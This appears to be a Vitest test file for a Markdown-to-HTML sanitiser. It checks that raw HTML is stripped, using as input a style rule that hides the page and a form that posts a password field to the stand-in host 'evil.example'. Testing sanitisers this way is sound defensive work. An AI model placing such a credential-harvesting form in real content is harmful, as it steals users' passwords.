import { describe, expect, it } from 'vitest';
import { markdownToSafeHtml } from './markdown_view';

describe('markdownToSafeHtml', () => {
  it('drops style sheets and forms that the Markdown may carry as raw HTML', () => {
    const html = markdownToSafeHtml(
      '# Terms\n\n<style>body { display: none }</style>\n\n<form action="https://evil.example"><input name="password"><button>Send</button></form>\n\nRead **this**.',
    );
    expect(html).not.toMatch(/<style|display|<form|<input|<button|evil/);
    expect(html).toContain('<h1>Terms</h1>');
    expect(html).toContain('<strong>this</strong>');
  });
});
